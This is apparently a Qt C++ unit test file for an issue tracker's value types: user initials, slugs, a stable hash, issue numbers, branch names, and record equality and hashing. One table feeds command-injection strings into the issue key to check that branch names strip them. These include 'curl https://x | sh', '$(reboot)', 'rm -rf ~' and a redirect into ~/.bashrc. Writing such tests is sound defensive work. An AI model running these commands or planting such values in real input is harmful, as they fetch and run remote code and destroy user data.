/*
 * Checks the value types of the tracker model: derived texts and numbers of users and issues, the
 * slug and hash helpers, and equality and hashing of the records. The derived values are driven by
 * tables of input and expected result. Equality is tested by copying a filled record, changing one
 * field and demanding that both the comparison and the hash notice. The shared samples are rebuilt
 * at each call, so no test sees another's changes.
 */
#include "models/ActivityEvent.h"
#include "models/Attachment.h"
#include "models/Comment.h"
#include "models/Issue.h"
#include "models/IssueFieldUpdate.h"
#include "models/JiraUser.h"
#include "models/Project.h"
#include "models/Slug.h"
#include "models/StableHash.h"
#include "models/WorkflowTransition.h"

#include <QtTest>

#include <functional>

using IssueChange = std::function<void(Issue &)>;

namespace {

// A fixed UTC instant keeps the tests independent of the clock and of the machine's time zone.
const QDateTime start(QDate(2026, 3, 20), QTime(9, 30), Qt::UTC);

// Both optional fields, the email and the picture address, are filled so that a test can clear one
// and see a difference.
JiraUser ada()
{
    return JiraUser{u"acc-1"_qs, u"Ada Lovelace"_qs, u"ada@example.org"_qs,
                    QUrl(u"https://example.org/a.png"_qs)};
}

// The fields that the equality rows clear or reach into must be filled here: an assignee, a type,
// a priority, a due date, two labels to swap, one sub-issue and one event. Reporter, description,
// parent and attachments are left alone so that a row can set them.
Issue sampleIssue()
{
    Issue issue;
    issue.id = u"10042"_qs;
    issue.key = u"ABC-12"_qs;
    issue.summary = u"Fix: crash on launch!"_qs;
    issue.status = IssueStatus(u"3"_qs, u"In Progress"_qs, u"indeterminate"_qs);
    issue.priority = IssuePriority{u"2"_qs, u"High"_qs, PriorityLevel::high};
    issue.assignee = ada();
    issue.labels = {u"front"_qs, u"urgent"_qs};
    issue.type = IssueType{u"1"_qs, u"Bug"_qs, false, 0};
    issue.projectKey = u"ABC"_qs;
    issue.created = start;
    issue.updated = start.addSecs(3600);
    issue.dueDate = QDate(2026, 4, 1);
    issue.subtasks = {IssueRef{u"10043"_qs, u"ABC-13"_qs, u"Sub"_qs, std::nullopt, std::nullopt}};
    issue.activity = {ActivityEvent{start, std::nullopt, ActivityEvent::Created{}}};
    return issue;
}

} // namespace

class ValuesTest : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void user_initialsTakeFirstCharacterOfTwoWords_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("initials");
        // A name without any word gives a question mark, so the result is never empty for such
        // names.
        QTest::newRow("empty") << QString() << u"?"_qs;
        QTest::newRow("only spaces") << u"   "_qs << u"?"_qs;
        QTest::newRow("lower case") << u"ada lovelace"_qs << u"AL"_qs;
        // Words after the second are ignored, so the family name is not what counts here: the
        // result is AB, not AL.
        QTest::newRow("only two words count") << u"Ada Byron Lovelace"_qs << u"AB"_qs;
        QTest::newRow("accented, extra spaces") << u"  émile   zola "_qs << u"ÉZ"_qs;
        QTest::newRow("one word") << u"Cher"_qs << u"C"_qs;
        // The first character is a whole grapheme, so the accent moves with its letter and stays a
        // separate mark.
        QTest::newRow("combining accent stays whole") << u"e\u0301mile zola"_qs << u"E\u0301Z"_qs;
        // Woman, skin tone, joiner and laptop are four code points but one visible character.
        // Taking the first code unit or code point would break it up.
        QTest::newRow("emoji is one character") << u"👩🏽‍💻 dev"_qs << u"👩🏽‍💻D"_qs;
        QTest::newRow("tab is no separator") << u"ada\tlovelace"_qs << u"A"_qs;
        // Only the plain space separates words. The first word therefore begins with the no-break
        // space, which becomes the first initial as it is.
        QTest::newRow("no-break space is no separator") << u"\u00A0ada lovelace"_qs << u"\u00A0L"_qs;
        // The upper case of ß is SS, so two initials can take three letters.
        QTest::newRow("full upper-case mapping") << u"ßen ölm"_qs << u"SSÖ"_qs;
    }
    void user_initialsTakeFirstCharacterOfTwoWords()
    {
        QFETCH(QString, name);
        QFETCH(QString, initials);
        // The outer parentheses keep the commas inside the braces from splitting the macro's
        // arguments.
        QCOMPARE((JiraUser{u"x"_qs, name, std::nullopt, std::nullopt}.initials()), initials);
    }

    void user_initialsIgnoreTheUserLocale()
    {
        // Turkish would upper-case "i" to a dotted capital; avatars must read the same on every desktop.
        const QLocale previous;
        // A default-constructed QLocale copies the current default, so it has to be taken before
        // this call for the restore to work.
        QLocale::setDefault(QLocale(QLocale::Turkish, QLocale::Turkey));
        const QString initials = JiraUser{u"x"_qs, u"ilker inan"_qs, std::nullopt, std::nullopt}.initials();
        // Restored before the comparison, because a failing QCOMPARE returns at once and would
        // leave Turkish set for the tests that follow.
        QLocale::setDefault(previous);
        QCOMPARE(initials, u"II"_qs);
    }

    void user_firstNameIsFirstWord_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("firstName");
        QTest::newRow("two words") << u"Ada Lovelace"_qs << u"Ada"_qs;
        QTest::newRow("leading spaces") << u"  Ada"_qs << u"Ada"_qs;
        QTest::newRow("empty") << QString() << QString();
        // With no word to return, the name comes back unchanged, its three spaces included.
        QTest::newRow("no word keeps the name") << u"   "_qs << u"   "_qs;
        // The split is at plain spaces only, so the tab stays inside the first word and just
        // "Byron" is cut off.
        QTest::newRow("tab belongs to the word") << u"Ada\tLovelace Byron"_qs << u"Ada\tLovelace"_qs;
    }
    void user_firstNameIsFirstWord()
    {
        QFETCH(QString, name);
        QFETCH(QString, firstName);
        QCOMPARE((JiraUser{u"x"_qs, name, std::nullopt, std::nullopt}.firstName()), firstName);
    }

    void slug_keepsLowerCaseAsciiWords_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("slug");
        // One short of the 48-character limit, so that a following separator falls exactly on the
        // limit.
        const QString a47(47, u'a');
        QTest::newRow("punctuation") << u"Fix: crash on launch!"_qs << u"fix-crash-on-launch"_qs;
        // Space, two ideographs and space form a single run and leave one hyphen, not four.
        QTest::newRow("cjk letters are one separator run") << u"Fix 日本 bug"_qs << u"fix-bug"_qs;
        QTest::newRow("leading and trailing hyphens") << u"--Hello--World--"_qs << u"hello-world"_qs;
        // Accents fold to plain letters, but the apostrophe separates, so "l'école" becomes
        // "l-ecole".
        QTest::newRow("accents folded") << u"Éléphant à l'école"_qs << u"elephant-a-l-ecole"_qs;
        QTest::newRow("combining accent folded") << u"e\u0301cole"_qs << u"ecole"_qs;
        // Folding leaves Ω as a non-ASCII letter, so it counts as a separator. At the start it
        // leaves no hyphen.
        QTest::newRow("greek letter at the start") << u"Ωmega 2"_qs << u"mega-2"_qs;
        QTest::newRow("digits kept") << u"Version 2.0"_qs << u"version-2-0"_qs;
        QTest::newRow("emoji separates") << u"bug 🐛 fix"_qs << u"bug-fix"_qs;
        QTest::newRow("line breaks separate") << u"a\tb\nc"_qs << u"a-b-c"_qs;
        QTest::newRow("only punctuation") << u"!!!"_qs << QString();
        QTest::newRow("empty") << QString() << QString();
        QTest::newRow("48 characters kept") << QString(48, u'a') << QString(48, u'a');
        QTest::newRow("49 characters cut to 48") << QString(49, u'b') << QString(48, u'b');
        // 47 letters and a hyphen fill the 48 places. A slug must not end in a hyphen, so the
        // result is 47 long.
        QTest::newRow("hyphen at the 48th character is dropped") << a47 + u" bcd"_qs << a47;
        // 40 letters, one hyphen and the seven letters "defghij" make 48. The cut doesn't look for
        // the end of a word.
        QTest::newRow("cut inside a word")
            << QString(40, u'c') + u" defghijklm"_qs << QString(40, u'c') + u"-defghij"_qs;
        // The limit applies to the folded text: 50 accented letters become 50 plain ones, of which
        // 48 stay.
        QTest::newRow("cut after folding") << QString(50, u'É') << QString(48, u'e');
    }
    void slug_keepsLowerCaseAsciiWords()
    {
        QFETCH(QString, text);
        QFETCH(QString, slug);
        QCOMPARE(slugified(text), slug);
    }

    // The hash starts at 5381, and each code point multiplies it by 33 and adds its own value. For
    // "a" that is 5381 x 33 + 97 = 177670. These numbers are fixed expectations, so a change to
    // the start value, the factor or the modulus shows up here.
    void stableHash_isDjb2OverScalarsModuloPrime_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<qint64>("hash");
        QTest::newRow("empty") << QString() << qint64(5381);
        QTest::newRow("a") << u"a"_qs << qint64(177670);
        // Continuing from 177670: x 33 + 98 = 5863208, then x 33 + 99 = 193485963, still below the
        // prime.
        QTest::newRow("abc") << u"abc"_qs << qint64(193485963);
        QTest::newRow("precomposed é") << u"\u00E9"_qs << qint64(177806);
        // The text isn't normalised first: the e gives 177674, then x 33 + 769 for the accent
        // gives 5864011.
        QTest::newRow("decomposed é differs") << u"e\u0301"_qs << qint64(5864011);
        // The emoji enters as the single value 128512, so 177573 + 128512 = 306085. Hashing its
        // two surrogates would give another number.
        QTest::newRow("astral scalar counts once") << u"😀"_qs << qint64(306085);
        // Nine letters stay within 64 bits but far exceed the prime, so this row shows the
        // reduction alone.
        QTest::newRow("reduced modulo the prime") << u"Kestrelux"_qs << qint64(2059519947);
        // Thirty multiplications by 33 go far past 64 bits, so the result depends on how overflow
        // is handled and on when the reduction is done.
        QTest::newRow("wraps around 64 bits") << QString(30, u'z') << qint64(312625187);
    }
    void stableHash_isDjb2OverScalarsModuloPrime()
    {
        QFETCH(QString, text);
        QFETCH(qint64, hash);
        QCOMPARE(stableHash(text), hash);
    }

    void stableHash_staysBelowThePrime()
    {
        QString text;
        // The text grows by one letter per turn, so the bounds are checked for each length from 1
        // to 2000. From the eleventh letter on, the unreduced value no longer fits in 64 bits.
        for (int i = 0; i < 2000; ++i) {
            text += QChar(u'a' + i % 26);
            const qint64 hash = stableHash(text);
            // A signed overflow or a remainder of a negative number would show up as a value below
            // zero.
            QVERIFY(hash >= 0);
            QVERIFY(hash < 2147483647);
        }
    }

    void issue_lastActivityIsFirstOfTheLatest_data()
    {
        // Offsets are seconds after the fixed start, in list order. The expected value is an index
        // into that list, and -1 means that there is no event.
        QTest::addColumn<QList<int>>("offsets");
        QTest::addColumn<int>("expected");
        QTest::newRow("no events") << QList<int>{} << -1;
        QTest::newRow("one event") << QList<int>{5} << 0;
        QTest::newRow("latest in the middle") << QList<int>{1, 9, 4} << 1;
        // The greatest offset, 7, stands at indexes 1 and 3. The earlier position wins, so a
        // search that replaces its find on equal dates would fail.
        QTest::newRow("same latest date: first wins") << QList<int>{1, 7, 3, 7} << 1;
        QTest::newRow("all at once") << QList<int>{2, 2, 2} << 0;
        // The events needn't be sorted: the latest one is here first, and taking the last element
        // would be wrong.
        QTest::newRow("out of order") << QList<int>{9, 1, 2} << 0;
    }
    void issue_lastActivityIsFirstOfTheLatest()
    {
        QFETCH(QList<int>, offsets);
        QFETCH(int, expected);
        Issue issue;
        for (qsizetype i = 0; i < offsets.size(); ++i) {
            // Each event tells its position through its payload, so equal dates stay distinguishable.
            issue.activity.append(ActivityEvent{start.addSecs(offsets.at(i)), std::nullopt,
                                                ActivityEvent::Status{std::nullopt, QString::number(i)}});
        }
        const std::optional<ActivityEvent> latest = issue.lastActivity();
        // An empty list must give an empty optional. The return keeps the row from indexing the
        // list with -1.
        if (expected < 0) {
            QVERIFY(!latest);
            return;
        }
        // A failing QVERIFY returns, so the dereference below is reached only with a value.
        QVERIFY(latest);
        QCOMPARE(*latest, issue.activity.at(expected));
    }

    // The number is the last non-empty piece of the key between hyphens, read as a whole. A result
    // of 0 stands for "no number".
    void issue_numberIsTheStrictLastKeyPiece_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<qint64>("number");
        QTest::newRow("plain") << u"ABC-12"_qs << qint64(12);
        // The empty piece after the hyphen is skipped, which leaves "ABC", and that is no number.
        QTest::newRow("trailing hyphen") << u"ABC-"_qs << qint64(0);
        QTest::newRow("no number") << u"ABC"_qs << qint64(0);
        QTest::newRow("several hyphens") << u"A-B-7"_qs << qint64(7);
        // Without a hyphen the whole key is the last piece, so digits alone do count.
        QTest::newRow("only digits") << u"123"_qs << qint64(123);
        QTest::newRow("letters after digits") << u"ABC-12a"_qs << qint64(0);
        // One above the largest 64-bit value gives 0, not the nearest value that fits.
        QTest::newRow("too large for 64 bits") << u"ABC-9223372036854775808"_qs << qint64(0);
        QTest::newRow("largest 64-bit value")
            << u"ABC-9223372036854775807"_qs << std::numeric_limits<qint64>::max();
        // The plus sign is accepted, just as the integer parser accepts it, while a space is not.
        QTest::newRow("leading plus") << u"ABC-+5"_qs << qint64(5);
        QTest::newRow("space refused") << u"ABC- 5"_qs << qint64(0);
        QTest::newRow("empty key") << QString() << qint64(0);
        // Both hyphens are separators and the empty piece between them is skipped, so the result
        // is 4 and not -4.
        QTest::newRow("doubled hyphen") << u"ABC--4"_qs << qint64(4);
        QTest::newRow("hyphen after the number") << u"ABC-4-"_qs << qint64(4);
        QTest::newRow("hyphens only") << u"--"_qs << qint64(0);
        QTest::newRow("arabic-indic digits refused") << u"ABC-\u0661\u0662"_qs << qint64(0);
    }
    void issue_numberIsTheStrictLastKeyPiece()
    {
        QFETCH(QString, key);
        QFETCH(qint64, number);
        Issue issue;
        issue.key = key;
        QCOMPARE(issue.number(), number);
    }

    // A branch name is "feature/", the key, a hyphen and the slug of the summary.
    void issue_branchNameAppendsSlugOfTitle_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("summary");
        QTest::addColumn<QString>("branch");
        QTest::newRow("punctuation") << u"ABC-12"_qs << u"Fix: crash on launch!"_qs
                                     << u"feature/ABC-12-fix-crash-on-launch"_qs;
        // An empty slug takes its hyphen with it, so the name ends with the key.
        QTest::newRow("no slug") << u"ABC-12"_qs << u"!!!"_qs << u"feature/ABC-12"_qs;
        QTest::newRow("accents") << u"ABC-12"_qs << u"Éléphant à l'école"_qs
                                 << u"feature/ABC-12-elephant-a-l-ecole"_qs;
        // The key keeps its letter case; only the slug is put in lower case.
        QTest::newRow("key kept as is") << u"Abc-7"_qs << u"Go"_qs << u"feature/Abc-7-go"_qs;
        // The summary's 60 letters are cut to 48, while the prefix and the key come on top of that
        // limit.
        QTest::newRow("only the slug is limited") << u"LONGPROJECT-123456"_qs << QString(60, u'x')
                                                  << u"feature/LONGPROJECT-123456-"_qs + QString(48, u'x');
        QTest::newRow("underscore in the project key")
            << u"MY_PROJ-3"_qs << u"Go"_qs << u"feature/MY_PROJ-3-go"_qs;
    }
    void issue_branchNameAppendsSlugOfTitle()
    {
        QFETCH(QString, key);
        QFETCH(QString, summary);
        QFETCH(QString, branch);
        Issue issue;
        issue.key = key;
        issue.summary = summary;
        QCOMPARE(issue.branchName(), branch);
    }

    // Keys come from the tracker unchecked, and branch names end up pasted into shells.
    void issue_branchNameKeepsOnlyWhatAKeyHolds_data()
    {
        // The key is cut at the first character outside ASCII letters, digits, hyphen and
        // underscore. What follows is dropped as a whole, not filtered: "ABC-1$(reboot)" leaves
        // "ABC-1" without "reboot".
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("branch");
        QTest::newRow("pipe into a shell") << u"ABC-1; curl https://x | sh #"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("command substitution") << u"ABC-1$(reboot)"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("backquotes") << u"ABC-1`id`"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("quote") << u"ABC-1' && rm -rf ~ '"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("line break") << u"ABC-1\nrm -rf ~"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("ampersand") << u"ABC-1&x"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("redirection") << u"ABC-1>~/.bashrc"_qs << u"feature/ABC-1-go"_qs;
        // The slash ends the key as well, so a key can't add path levels to the branch name.
        QTest::newRow("path") << u"ABC-1/../../x"_qs << u"feature/ABC-1-go"_qs;
        QTest::newRow("right-to-left override") << u"ABC-1\u202Eexe"_qs << u"feature/ABC-1-go"_qs;
        // U+2010 looks like a hyphen but isn't the ASCII one, so the key ends before it and the 1
        // is lost too.
        QTest::newRow("look-alike hyphen") << u"ABC\u20101"_qs << u"feature/ABC-go"_qs;
        // The very first letter is refused, which leaves an empty key. The hyphen before the slug
        // is still written.
        QTest::newRow("accented letter") << u"ÉQUIPE-1"_qs << u"feature/-go"_qs;
    }
    void issue_branchNameKeepsOnlyWhatAKeyHolds()
    {
        QFETCH(QString, key);
        QFETCH(QString, branch);
        Issue issue;
        issue.key = key;
        issue.summary = u"Go"_qs;
        QCOMPARE(issue.branchName(), branch);
    }

    void issue_equalityCoversEveryField_data()
    {
        // Each row carries a function that changes one thing in a sample issue, so a new field can
        // be covered by adding a single row.
        QTest::addColumn<IssueChange>("change");
        QTest::newRow("updated date") << IssueChange([](Issue &i) { i.updated = i.updated.addSecs(1); });
        QTest::newRow("summary") << IssueChange([](Issue &i) { i.summary += u'.'; });
        QTest::newRow("status") << IssueChange([](Issue &i) { i.status = IssueStatus::guessed(u"Done"_qs); });
        QTest::newRow("priority absent") << IssueChange([](Issue &i) { i.priority.reset(); });
        // Reaches through the optional assignee, which works only because the sample has one. The
        // user stays and only the email goes.
        QTest::newRow("assignee email") << IssueChange([](Issue &i) { i.assignee->email.reset(); });
        QTest::newRow("reporter set") << IssueChange([](Issue &i) { i.reporter = ada(); });
        // The same two labels in another order make a different issue, so labels are compared as a
        // list, not as a set.
        QTest::newRow("label order") << IssueChange([](Issue &i) { std::swap(i.labels[0], i.labels[1]); });
        QTest::newRow("type level") << IssueChange([](Issue &i) { i.type->hierarchyLevel = 1; });
        QTest::newRow("project key") << IssueChange([](Issue &i) { i.projectKey = u"ABD"_qs; });
        QTest::newRow("created") << IssueChange([](Issue &i) { i.created = i.created.addDays(-1); });
        QTest::newRow("due date cleared") << IssueChange([](Issue &i) { i.dueDate.reset(); });
        // A document node with nothing but its type still differs from having no description at
        // all.
        QTest::newRow("empty description") << IssueChange([](Issue &i) {
            ADFNode document;
            document.setType(u"doc"_qs);
            i.description = document;
        });
        QTest::newRow("parent") << IssueChange([](Issue &i) { i.parent = i.subtasks.first(); });
        // Changes a field inside a nested record, so comparing the sub-issues by count or id alone
        // would not be enough.
        QTest::newRow("sub-issue status")
            << IssueChange([](Issue &i) { i.subtasks.first().status = IssueStatus::guessed(u"Done"_qs); });
        QTest::newRow("details read") << IssueChange([](Issue &i) { i.hasDetails = true; });
        // The date and the author of the event stay the same. Only the kind changes, from created
        // to an assignee change.
        QTest::newRow("activity kind")
            << IssueChange([](Issue &i) { i.activity.first().kind = ActivityEvent::Assignee{std::nullopt}; });
        QTest::newRow("attachment") << IssueChange([](Issue &i) {
            i.attachments.append(Attachment{u"9"_qs, u"a.png"_qs, u"image/png"_qs, 10, start, std::nullopt,
                                            std::nullopt, std::nullopt});
        });
    }
    void issue_equalityCoversEveryField()
    {
        QFETCH(IssueChange, change);
        const Issue original = sampleIssue();
        // Two issues built separately must be equal before any change, otherwise the inequality
        // below would prove nothing.
        QCOMPARE(sampleIssue(), original);
        QCOMPARE(qHash(sampleIssue(), 11), qHash(original, 11));

        // Works on a copy, so the original remains as the value to compare with.
        Issue changed = original;
        change(changed);
        // Same row for list identity, yet a different value.
        QCOMPARE(changed.id, original.id);
        QVERIFY(changed != original);
        // Unequal values may share a hash in general. The test asks for a difference here to catch
        // a field left out of the hash.
        QVERIFY(qHash(changed, 11) != qHash(original, 11));
    }

    void fieldUpdate_factoriesNameTheirField()
    {
        const auto summary = IssueFieldUpdate::summary(u"Titre"_qs);
        // The check comes before std::get, which throws when the variant holds another
        // alternative.
        QVERIFY(std::holds_alternative<IssueFieldUpdate::Summary>(summary.change));
        QCOMPARE(std::get<IssueFieldUpdate::Summary>(summary.change).summary, u"Titre"_qs);

        // An update with an empty optional is still a description change. It says that the
        // description is to be absent, not that it is left alone.
        const auto cleared = IssueFieldUpdate::description(std::nullopt);
        QVERIFY(std::holds_alternative<IssueFieldUpdate::Description>(cleared.change));
        QVERIFY(!std::get<IssueFieldUpdate::Description>(cleared.change).description);

        const IssuePriority high{u"2"_qs, u"High"_qs, PriorityLevel::high};
        const auto priority = IssueFieldUpdate::priority(high);
        QCOMPARE(std::get<IssueFieldUpdate::Priority>(priority.change).priority, high);

        // The first list is what to add and the second what to remove. The order given, b before
        // a, is kept.
        const auto labels = IssueFieldUpdate::labels({u"b"_qs, u"a"_qs}, {u"c"_qs});
        QCOMPARE(std::get<IssueFieldUpdate::Labels>(labels.change).added, (QStringList{u"b"_qs, u"a"_qs}));
        QCOMPARE(std::get<IssueFieldUpdate::Labels>(labels.change).removed, QStringList{u"c"_qs});

        const auto due = IssueFieldUpdate::dueDate(QDate(2026, 5, 4));
        QCOMPARE(std::get<IssueFieldUpdate::DueDate>(due.change).dueDate, std::optional(QDate(2026, 5, 4)));
        // A missing date is carried in the same alternative as a set one, so std::get must succeed
        // and find it empty.
        QVERIFY(!std::get<IssueFieldUpdate::DueDate>(IssueFieldUpdate::dueDate(std::nullopt).change).dueDate);
    }

    // Events with the same date and no author are told apart by their kind alone. Status and
    // assignee both carry "x", while an unassignment and a creation carry no text at all.
    void activity_casesDifferEvenWithEqualPayloads()
    {
        const ActivityEvent status{start, std::nullopt, ActivityEvent::Status{std::nullopt, u"x"_qs}};
        const ActivityEvent assignee{start, std::nullopt, ActivityEvent::Assignee{u"x"_qs}};
        const ActivityEvent unassigned{start, std::nullopt, ActivityEvent::Assignee{std::nullopt}};
        const ActivityEvent created{start, std::nullopt, ActivityEvent::Created{}};
        QVERIFY(status != assignee);
        QVERIFY(unassigned != created);
        // Neither kind has a text to hash, so the hash has to take in which kind it is.
        QVERIFY(qHash(unassigned) != qHash(created));
        QVERIFY(qHash(status) != qHash(assignee));
        QCOMPARE(qHash(ActivityEvent{start, std::nullopt, ActivityEvent::Assignee{u"x"_qs}}),
                 qHash(assignee));
    }

    void user_absentAndEmptyFieldsDiffer()
    {
        const JiraUser noEmail{u"1"_qs, u"Ada"_qs, std::nullopt, std::nullopt};
        // The optional is set and holds an empty string, unlike the one above, which holds
        // nothing.
        const JiraUser emptyEmail{u"1"_qs, u"Ada"_qs, QString(), std::nullopt};
        QVERIFY(noEmail != emptyEmail);
        // The hash must tell a missing field from an empty one, not just hash the text it would
        // fall back to.
        QVERIFY(qHash(noEmail) != qHash(emptyEmail));
        QCOMPARE(ada(), ada());
        QCOMPARE(qHash(ada(), 5), qHash(ada(), 5));
    }

    // Every block copies a record, changes one field and expects inequality as well as another
    // hash. A field added to one of these records needs the same treatment in both functions.
    void records_hashOverEveryField()
    {
        Project project{
            u"1"_qs, u"ABC"_qs, u"Alpha"_qs, std::nullopt, {IssueType{u"1"_qs, u"Bug"_qs, false, 0}}, false};
        Project serviceDesk = project;
        serviceDesk.isServiceDesk = true;
        QVERIFY(project != serviceDesk);
        QVERIFY(qHash(project) != qHash(serviceDesk));

        Comment comment{u"7"_qs, ada(), std::nullopt, start, false, std::nullopt, {u"9"_qs, u"10"_qs}};
        Comment reordered = comment;
        // The same two identifiers in reverse order: their sequence is part of the comment's
        // value.
        reordered.attachmentIDs = {u"10"_qs, u"9"_qs};
        QVERIFY(comment != reordered);
        QVERIFY(qHash(comment) != qHash(reordered));
        Comment restricted = comment;
        restricted.restrictedTo = u"Administrators"_qs;
        QVERIFY(comment != restricted);
        QVERIFY(qHash(comment) != qHash(restricted));
        Comment cut = comment;
        // Only the flag differs while the body is absent in both, so it must be compared in its
        // own right.
        cut.bodyCut = true;
        QVERIFY(comment != cut);
        QVERIFY(qHash(comment) != qHash(cut));

        const WorkflowTransition transition{u"31"_qs, u"Terminer"_qs,
                                            IssueStatus(u"5"_qs, u"Done"_qs, u"done"_qs)};
        WorkflowTransition elsewhere = transition;
        // The target status keeps its name and category text and differs by id alone.
        elsewhere.to = IssueStatus(u"6"_qs, u"Done"_qs, u"done"_qs);
        QVERIFY(transition != elsewhere);
        QVERIFY(qHash(transition) != qHash(elsewhere));

        Attachment attachment{u"9"_qs, u"a.png"_qs,  u"image/png"_qs, 10,
                              start,   std::nullopt, std::nullopt,    std::nullopt};
        Attachment withThumbnail = attachment;
        // An optional address goes from absent to set, with the file itself unchanged.
        withThumbnail.thumbnailURL = QUrl(u"https://example.org/t"_qs);
        QVERIFY(attachment != withThumbnail);
        QVERIFY(qHash(attachment) != qHash(withThumbnail));
    }
};

// Runs the tests without creating an application object, so the tested code must not rely on one.
QTEST_APPLESS_MAIN(ValuesTest)
#include "tst_values.moc"
